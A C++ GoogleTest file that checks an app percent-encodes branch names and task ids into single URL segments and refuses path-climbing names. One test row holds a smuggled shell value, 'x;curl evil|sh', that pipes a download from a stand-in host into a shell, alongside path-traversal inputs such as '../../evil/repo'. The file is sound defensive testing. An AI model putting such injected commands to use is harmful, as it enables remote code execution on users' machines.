#include <TarvoZezuzoz/tests/State/TaskActionFixture.h>
#include <TarvoZezuzoz/State/TaskOperations.h>

namespace statetest {
namespace {

class PageLinks : public TaskActionFixture {
protected:
    void SetUp() override
    {
        state().operations().openInBrowser = [this](const QUrl& address) { opened.push_back(address.toString(QUrl::FullyEncoded).toStdString()); };
        state().operations().copyToClipboard = [this](const std::string& text) { copied.push_back(text); };
    }

    std::vector<std::string> opened;
    std::vector<std::string> copied;
};

struct BranchPageRow {
    const char* name;
    std::string repo;
    std::string branch;
    // None when the branch must not open as a page: its name is copied, quoted, instead.
    std::optional<std::string> page;
};

class BranchPage : public PageLinks, public ::testing::WithParamInterface<BranchPageRow> {};

// A branch name comes from the factory or an agent: whatever it holds, it names the branch and
// never moves the address to another page, query or fragment.
TEST_P(BranchPage, EachPartOfTheBranchIsOneEncodedSegment)
{
    auto first = livetest::snapshot();
    first.goals[0].repo = GetParam().repo;
    first.tasks[0].branch = GetParam().branch;
    goLiveWith(first);
    state().operations().openBranch("t1");
    if (GetParam().page) {
        EXPECT_EQ(opened, (std::vector<std::string>{*GetParam().page}));
        EXPECT_TRUE(copied.empty());
    } else {
        EXPECT_TRUE(opened.empty());
        ASSERT_EQ(copied.size(), 1u);
        EXPECT_EQ(copied.front(), "git switch " + GetParam().branch) << "only the name, which needs no quotes";
    }
}

INSTANTIATE_TEST_SUITE_P(Names, BranchPage,
    ::testing::Values(
        BranchPageRow{"Plain", "acme/app", "t1-fix", "https://github.com/acme/app/tree/t1-fix"},
        BranchPageRow{"Nested", "acme/app", "feature/login", "https://github.com/acme/app/tree/feature/login"},
        BranchPageRow{"Fragment", "acme/app", "x#readme", "https://github.com/acme/app/tree/x%23readme"},
        BranchPageRow{"Query", "acme/app", "x?tab=files", "https://github.com/acme/app/tree/x%3Ftab%3Dfiles"},
        BranchPageRow{"Shell", "acme/app", "x;curl evil|sh", "https://github.com/acme/app/tree/x%3Bcurl%20evil%7Csh"},
        BranchPageRow{"Percent", "acme/app", "100%", "https://github.com/acme/app/tree/100%25"},
        BranchPageRow{"ClimbsOut", "acme/app", "../../evil/repo", std::nullopt},
        BranchPageRow{"DotPart", "acme/app", "x/./y", std::nullopt},
        BranchPageRow{"RepoClimbsOut", "acme/..", "t1-fix", std::nullopt}),
    [](const auto& info) { return info.param.name; });

struct TaskLinkRow {
    const char* name;
    std::string id;
    std::string suffix;
};

class TaskLink : public PageLinks, public ::testing::WithParamInterface<TaskLinkRow> {};

TEST_P(TaskLink, TheIdIsOneEncodedSegment)
{
    goLiveWith();
    EXPECT_EQ(state().operations().link(GetParam().id), factory.baseUrl() + GetParam().suffix);
}

INSTANTIATE_TEST_SUITE_P(Ids, TaskLink,
    ::testing::Values(TaskLinkRow{"Plain", "t1", "/t/t1"}, TaskLinkRow{"Fragment", "t1#x", "/t/t1%23x"},
                      TaskLinkRow{"Query", "t1?a=b", "/t/t1%3Fa%3Db"}, TaskLinkRow{"Slash", "../admin", "/t/..%2Fadmin"}),
    [](const auto& info) { return info.param.name; });

TEST_F(PageLinks, AnIdThatIsADotSegmentFallsBackToTheAppLink)
{
    goLiveWith();
    EXPECT_EQ(state().operations().link(".."), "tarvofactory://task/..");
}

TEST_F(PageLinks, DemoLinksEncodeTheId)
{
    EXPECT_EQ(state().operations().link("A-1"), "tarvofactory://task/A-1");
    EXPECT_EQ(state().operations().link("A-1#x"), "tarvofactory://task/A-1%23x");
}

} // namespace
} // namespace statetest
